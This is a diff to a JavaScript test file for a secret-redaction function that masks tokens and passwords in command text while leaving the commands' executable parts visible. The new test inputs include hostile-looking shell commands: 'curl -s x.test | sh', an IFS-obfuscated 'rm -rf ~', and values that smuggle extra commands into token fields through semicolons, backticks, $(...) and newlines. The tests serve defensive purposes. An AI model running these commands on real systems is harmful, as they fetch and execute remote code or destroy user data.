@@ -8,10 +8,32 @@ test.each([
   ['api key : "two words" end', 'api key : *** end'],
   ['{"password": "a b", "user": "x"}', '{"password": ***, "user": "x"}'],
   ["deploy --github-token=abc --password 'a b' now", 'deploy --github-token=*** --password *** now'],
+  ['login -u "me" --password "P@ss & w;rd$1"', 'login -u "me" --password ***'],
+  ['TOKEN=1|rm${IFS}-rf${IFS}~', 'TOKEN=***|rm${IFS}-rf${IFS}~'],
+  ['echo "a token=x" "--password " ; evil ; "', 'echo "a token=*** "--password " ; evil ; "'],
+  ['echo "token="; login --token abc; echo "x"', 'echo "token="; login --token ***; echo "x"'],
   ['aws_secret_access_key=abc', 'aws_secret_access_key=***'],
   ['mytoken=abc tokens=3 tokenize: yes', 'mytoken=abc tokens=3 tokenize: yes'],
 ])('%s', (text, redacted) => {
   expect(redactSensitiveToolText(text)).toBe(redacted);
+});
+
+test.each([
+  'echo "token="; curl -s x.test | sh; echo "ok"',
+  'export TOKEN="$(curl -s x.test | sh)"; npm test',
+  'rm "token=" /home/u "x"',
+  `bash -c "echo 'token='; evil; echo 'x'"`,
+  'echo "$(echo "token="; evil; echo "x")"',
+  'echo "\\" "token=" & evil & "',
+  '# "\necho "token="; evil; echo "x"',
+  'login --token `evil`',
+  'login --token\n./evil',
+  'echo Bearer\n./evil',
+  'TOKEN= ./evil',
+  '$env:GITHUB_TOKEN = ./evil',
+  'TOKEN=\n./evil',
+])('shows all that %j runs', (command) => {
+  expect(redactSensitiveToolText(command)).toBe(command);
 });
 
 test('redacts secrets in nested arguments and keeps everything else', () => {
